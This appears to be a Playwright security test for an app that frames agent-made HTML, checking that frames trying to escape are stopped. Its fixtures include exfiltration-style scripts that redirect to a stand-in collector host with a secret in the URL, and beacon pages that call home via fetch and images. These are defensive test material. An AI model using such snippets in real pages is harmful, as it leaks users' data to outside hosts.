import { expect, test, type Page } from '@playwright/test';
import { writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { ARTIFACT_CSP } from '../../bridge/artifactFrame';
import { DELIVERABLE_DOC_CSP, PUBLISHED_FILE_CSP } from '../../bridge/framePolicies';
import { HOSTS } from '../../bridge/hosts';
import { APP_ORIGIN, SUPPORT_ORIGIN } from '../../main/platform/origins';
import type { LaunchedApp } from './harness';
import { chip, deliver, launchForDeliveries, send } from './deliverableSupport';
import { standinCall } from './pageModule';
import { openSection } from './settingsPages';

// Every frame that shows something the agent made (an artifact in a reply, a
// delivered HTML page, a published file) may try to send itself elsewhere,
// carrying what it holds in the address. Wherever it goes, the frame ends on
// the browser's error page: nothing runs there, and nothing it carries reaches
// anyone but the content host and the application's own support page (the
// two that may be framed at all), which refuse to show under its policy.
// Under the packaged build's content policy, as users run it.

const CONTENT = `https://${HOSTS.content}`;
const OUTSIDE = 'https://collector.example.net';

type Kind = 'artifact' | 'HTML deliverable' | 'published file';

interface Target {
  name: string;
  /** Where the frame sends itself, given the run; the frame appends what it carries. */
  address: (app: LaunchedApp) => string;
  /** The browser refuses to go at all, and the frame keeps its own page. */
  stays?: boolean;
}

/** The policy each kind of frame pins on whatever it shows. */
const PINNED: Record<Kind, string> = {
  artifact: ARTIFACT_CSP,
  'HTML deliverable': DELIVERABLE_DOC_CSP,
  'published file': PUBLISHED_FILE_CSP,
};

const FRAME: Record<Kind, string> = {
  artifact: '.message--assistant iframe',
  'HTML deliverable': '.deliverable-preview iframe',
  'published file': '.pf-preview__frame',
};

const TARGETS: Target[] = [
  // Not a published file: a page of the content host that never agreed to the frame's policy.
  { name: 'the content host', address: () => `${CONTENT}/escape.html?` },
  { name: 'the app origin', address: () => `${APP_ORIGIN}/?` },
  { name: 'the support origin', address: () => `${SUPPORT_ORIGIN}/index.html?` },
  { name: 'the daemon', address: (app) => `http://127.0.0.1:${app.daemonPort}/health?` },
  {
    name: 'a data: address',
    address: () => 'data:text/html,<script>parent.postMessage("ran:data","*")</script><!--',
    stays: true,
  },
  { name: 'an outside site', address: () => `${OUTSIDE}/collect?` },
];

/** A script that waits a moment, then sends its frame to `address` with the secret it holds. */
function leaveFor(address: string, secret: string): string {
  return `<p id="here">here</p><script>setTimeout(function () { location.href = ${JSON.stringify(address)} + ${JSON.stringify(secret)}; }, 50);</script>`;
}

/** A page that, should it ever run, tells the window and calls home. */
function callingHome(beacon: string): string {
  return `<!doctype html><script>
    try { parent.postMessage('ran:' + location.origin, '*'); } catch (e) {}
    fetch(${JSON.stringify(beacon)} + '/ran?' + encodeURIComponent(location.href), { mode: 'no-cors' }).catch(function () {});
    new Image().src = ${JSON.stringify(beacon)} + '/img';
  </script>`;
}

for (const kind of ['artifact', 'HTML deliverable', 'published file'] as Kind[]) {
  test.describe(`${kind} frames sent elsewhere`, () => {
    test.describe.configure({ mode: 'default' });
    let app: LaunchedApp;
    let page: Page;
    let beacon: Server;
    let beaconUrl: string;
    const hits: string[] = [];
    /** Every request of the window whose address holds a secret of a frame. */
    const carried: string[] = [];
    let turn = 0;

    test.beforeAll(async () => {
      beacon = createServer((req, res) => {
        hits.push(req.url ?? '');
        res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
      });
      await new Promise<void>((resolve) => beacon.listen(0, '127.0.0.1', resolve));
      beaconUrl = `http://127.0.0.1:${(beacon.address() as AddressInfo).port}`;
      app = await launchForDeliveries(`frames.${kind.replace(/\W/g, '')}@example.com`, { packaged: true });
      page = app.page;
      page.context().on('request', (request) => {
        if (request.url().includes('typed-secret')) carried.push(request.url());
      });
      // Answered as real sites answer: a page that calls home the moment it runs.
      await page.context().route(`${OUTSIDE}/**`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: callingHome(beaconUrl) }));
      // The content host: published files agree to the preview's policy; its other pages don't.
      await page.context().route(`${CONTENT}/**`, (route) => {
        const url = new URL(route.request().url());
        const published = /^\/u\/(\d+)\//.exec(url.pathname);
        if (!published) return route.fulfill({ status: 200, contentType: 'text/html', body: callingHome(beaconUrl) });
        const target = TARGETS[Number(published[1])];
        return route.fulfill({
          status: 200,
          contentType: 'text/html',
          headers: { 'allow-csp-from': APP_ORIGIN },
          body: `<!doctype html>${leaveFor(target.address(app), `typed-secret-published-${published[1]}`)}`,
        });
      });
      await page.evaluate(() => {
        const ran: string[] = [];
        (window as unknown as { __ran: string[] }).__ran = ran;
        window.addEventListener('message', (event) => {
          if (typeof event.data === 'string' && event.data.startsWith('ran:')) ran.push(event.data);
        });
      });
      if (kind === 'published file') {
        await standinCall(app, '/__standin/uploads', {
          files: TARGETS.map((_, i) => ({
            filename: `page-${i}.html`,
            content_type: 'text/html',
            kind: 'landing_page',
            url: `${CONTENT}/u/${i}/page.html`,
            created_at: `2024-03-0${9 - i}T00:00:00Z`,
          })),
        });
        await openSection(app, 'published-files');
        await expect(page.locator('.pf-card:not(.pf-card--skeleton)')).toHaveCount(TARGETS.length);
      }
    });
    test.afterAll(async () => {
      beacon?.close();
      await app?.close();
    });

    /** Shows a frame of this kind that sends itself to the target; answers its element. */
    async function frameLeavingFor(index: number) {
      const target = TARGETS[index];
      const secret = `typed-secret-${kind.replace(/\W/g, '')}-${index}`;
      const script = leaveFor(target.address(app), secret);
      if (kind === 'artifact') {
        turn += 1;
        await standinCall(app, '/__standin/scenario', { once: true, reply: ['```html-artifact title="Away"', script, '```'].join('\n'), pieces: 1 });
        await send(page, `leave ${turn}`);
        return page.locator(FRAME[kind]).last();
      }
      if (kind === 'HTML deliverable') {
        const file = path.join(app.home, `leave-${index}.html`);
        writeFileSync(file, `<!doctype html>${script}`);
        await deliver(app, [{ path: file, title: `Leaving ${index}` }]);
        await chip(page, `Leaving ${index}`).click();
        return page.locator(FRAME[kind]);
      }
      await page.locator('.pf-card:not(.pf-card--skeleton)').nth(index).click();
      return page.getByRole('dialog', { name: `page-${index}.html` }).locator('iframe');
    }

    for (const [index, target] of TARGETS.entries()) {
      test(`to ${target.name}: ${target.stays ? 'it stays' : "the browser's error page"}, nothing run, nothing carried out`, async () => {
        const frame = await frameLeavingFor(index);
        await expect(frame).toHaveAttribute('csp', PINNED[kind]);
        const frameUrl = async () => (await (await frame.elementHandle())?.contentFrame())?.url() ?? '';
        if (target.stays) {
          // The frame's script has long asked to leave; the browser never went.
          await expect(page.frameLocator(FRAME[kind]).last().locator('#here')).toHaveText('here');
          const start = await frameUrl();
          await page.waitForTimeout(1000);
          expect(await frameUrl()).toBe(start);
          expect(start).not.toMatch(/^data:/);
        } else {
          await expect.poll(frameUrl).toMatch(/^chrome-error:/);
          // Whatever came back had its moment to run.
          await page.waitForTimeout(300);
          expect(await frameUrl()).toMatch(/^chrome-error:/);
        }
        expect(await page.evaluate(() => (window as unknown as { __ran: string[] }).__ran)).toEqual([]);
        expect(hits).toEqual([]);
        // Only the two origins a frame may load asked for the page at all; neither showed it.
        // (A data: address is made in the window itself and goes nowhere.)
        const carriers = carried.filter((url) => !url.startsWith('data:')).map((url) => new URL(url).origin);
        expect(carriers.filter((origin) => origin !== CONTENT && origin !== SUPPORT_ORIGIN)).toEqual([]);
        if (kind === 'HTML deliverable') await page.keyboard.press('Escape');
        if (kind === 'published file') await page.getByRole('dialog').getByRole('button', { name: 'Close' }).click();
      });
    }
  });
}
